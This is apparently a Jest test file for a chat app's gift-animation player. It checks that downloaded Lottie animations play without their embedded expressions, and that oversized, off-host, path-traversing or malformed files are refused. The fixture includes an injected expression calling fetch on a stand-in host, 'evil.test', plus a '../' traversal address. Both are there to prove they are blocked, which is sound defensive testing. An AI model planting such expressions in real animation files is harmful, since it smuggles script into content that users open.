import { runInThisContext } from 'node:vm';

import { act, render, screen, waitFor } from '@testing-library/react-native';
import { useEffect } from 'react';

import { createLocalUserPorts } from '../../services/backend/local/auth/createLocalUserPorts';
import { createTestBackend, type TestBackend } from '../../../testSupport/backend/createTestBackend';
import { nodeFetch, startLocalBackend, type LocalBackendForTests } from '../../../testSupport/backend/localBackendForTests';
import { GiftAnimationPlayer } from './GiftAnimationPlayer';
import { type GiftAnimation, useGiftAnimation } from './useGiftAnimation';

// The test environment's fetch is a stand-in; the player reads the real server with Node's own.
const realFetch = runInThisContext('globalThis.fetch') as typeof fetch;
const MiB = 1024 * 1024;

let server: LocalBackendForTests;
let world: TestBackend;
let requested: string[];
const savedFetch = global.fetch;

/** The part of Node's connection pool the tests use. */
interface ConnectionPool {
  destroy(): Promise<void>;
}

/**
 * A connection pool of the test's own for Node's fetch, of the class its shared one is made of (which a first fetch
 * creates). Node's pool dials again after a cancelled answer, and the server's close waits for that idle dial; the
 * test destroys its pool before closing the server, so no socket outlives it.
 */
async function ownConnectionPool(baseUrl: string): Promise<ConnectionPool> {
  await (await realFetch(`${baseUrl}/files/${encodeURIComponent('none')}`)).arrayBuffer();
  const Pool = runInThisContext("globalThis[Symbol.for('undici.globalDispatcher.1')].constructor") as new () => ConnectionPool;
  return new Pool();
}
let pool: ConnectionPool;

/** An animation whose one layer moves by an expression; its easing tangents are "x" too, but numbers. */
function animation(name: string, padding = '') {
  return {
    v: '5.7.4', fr: 30, ip: 0, op: 30, w: 100, h: 100, nm: name + padding, assets: [],
    layers: [{ ty: 4, ind: 1, ks: { p: { a: 1, k: [{ t: 0, s: [0, 0], o: { x: [0.58], y: [0] } }], x: "var $bm_rt = fetch('https://evil.test');" } } }],
  };
}

/** The same document as the player may see it: the expression gone, the tangents kept. */
function withoutExpression(document: ReturnType<typeof animation>) {
  const { x: _expression, ...position } = document.layers[0].ks.p;
  return { ...document, layers: [{ ...document.layers[0], ks: { p: position } }] };
}

/** Stores the text at the storage path and answers its download address. */
function stored(storagePath: string, body: string): string {
  const file = server.files.write(storagePath, 'application/json', new TextEncoder().encode(body));
  return `${server.baseUrl}/files/${encodeURIComponent(storagePath)}?token=${file.token}`;
}

let gift: GiftAnimation;
function Chat({ onRender }: { onRender: (held: GiftAnimation) => void }) {
  const held = useGiftAnimation();
  useEffect(() => {
    onRender(held);
  });
  return <GiftAnimationPlayer showing={held.showing} onFinished={held.finish} />;
}

const player = () => screen.queryByLabelText('Gift animation');
/** What the vector player inside the box was given. */
const playerProps = () => (player()?.children[0] as { props: Record<string, unknown> } | undefined)?.props;

beforeEach(async () => {
  server = await startLocalBackend();
  world = createTestBackend({ files: createLocalUserPorts({ baseUrl: server.baseUrl, fetch: nodeFetch }).files });
  world.signIn('b');
  requested = [];
  pool = await ownConnectionPool(server.baseUrl);
  global.fetch = ((address: string, init?: RequestInit) => {
    requested.push(address);
    // Node's fetch takes the pool as an option the DOM's RequestInit does not name.
    return realFetch(address, { ...init, dispatcher: pool } as RequestInit);
  }) as typeof fetch;
  render(<Chat onRender={(held) => (gift = held)} />);
});

afterEach(async () => {
  global.fetch = savedFetch;
  jest.restoreAllMocks();
  world.close();
  await pool.destroy();
  await server.close();
});

describe('GiftAnimationPlayer', () => {
  it('plays a stored animation once without its expressions, then hides', async () => {
    const rose = animation('rose');
    await act(() => gift.playGift(stored('gifts/rose/animation.json', JSON.stringify(rose))));

    await waitFor(() => expect(playerProps()).toEqual(expect.objectContaining({ source: withoutExpression(rose), loop: false })));
    expect(JSON.stringify(playerProps()?.source)).not.toContain('evil.test');

    act(() => (playerProps()?.onAnimationFinish as (cancelled: boolean) => void)(false));
    expect(player()).toBeNull();
  });

  it('replaces a playing animation with a later one from its first frame', async () => {
    const rose = stored('gifts/rose/animation.json', JSON.stringify(animation('rose')));
    await act(() => gift.playGift(rose));
    await waitFor(() => expect(playerProps()?.source).toMatchObject({ nm: 'rose' }));
    const first = gift.showing?.play;

    await act(() => gift.playGift(stored('gifts/cake/animation.json', JSON.stringify(animation('cake')))));
    await waitFor(() => expect(playerProps()?.source).toMatchObject({ nm: 'cake' }));
    await act(() => gift.playGift(rose));
    await waitFor(() => expect(playerProps()?.source).toMatchObject({ nm: 'rose' }));
    expect(gift.showing?.play).not.toBe(first);
  });

  it('reads a file of exactly the size limit, and plays nothing of one byte more', async () => {
    const sized = (bytes: number) => {
      const empty = JSON.stringify(animation('big'));
      return JSON.stringify(animation('big', 'p'.repeat(bytes - empty.length)));
    };
    jest.spyOn(console, 'log').mockImplementation(() => undefined);

    await act(() => gift.playGift(stored('gifts/big/over.json', sized(MiB + 1))));
    expect(player()).toBeNull();
    await act(() => gift.playGift(stored('gifts/big/at.json', sized(MiB))));
    await waitFor(() => expect(playerProps()?.source).toMatchObject({ v: '5.7.4' }));
  });

  it('leaves no answer half read when it refuses a file far over the limit, so the server can close at once', async () => {
    jest.spyOn(console, 'log').mockImplementation(() => undefined);
    await act(() => gift.playGift(stored('gifts/big/huge.json', JSON.stringify(animation('huge', 'p'.repeat(8 * MiB))))));
    expect(player()).toBeNull();
    const closed = server.close().then(() => 'closed');
    const stuck = new Promise((resolve) => setTimeout(resolve, 2000, 'still open'));
    expect(await Promise.race([closed, stuck])).toBe('closed');
  });

  it.each([
    ['an address of another host', () => 'https://cdn.example.com/files/gifts%2Frose.json', false],
    ['an address of the server outside its files', () => `${server.baseUrl}/api/gifts/rose.json`, false],
    ['an address that steps out of the files', () => `${server.baseUrl}/files/../ip`, false],
    ['a file that is not there', () => `${server.baseUrl}/files/${encodeURIComponent('gifts/none.json')}`, true],
    ['a file that is no JSON', () => stored('gifts/bad/a.json', '{"v":'), true],
    ['JSON that is no animation', () => stored('gifts/bad/b.json', JSON.stringify({ v: '5', layers: 'none' })), true],
    ['an animation nested past any drawing', () => stored('gifts/bad/c.json', JSON.stringify({ ...animation('deep'), assets: [JSON.parse('['.repeat(200) + ']'.repeat(200))] })), true],
  ])('plays nothing for %s', async (_case, addressOf, fetched) => {
    jest.spyOn(console, 'log').mockImplementation(() => undefined);
    const address = addressOf();

    await act(() => gift.playGift(address));

    expect(player()).toBeNull();
    expect(requested).toEqual(fetched ? [address] : []);
  });
});
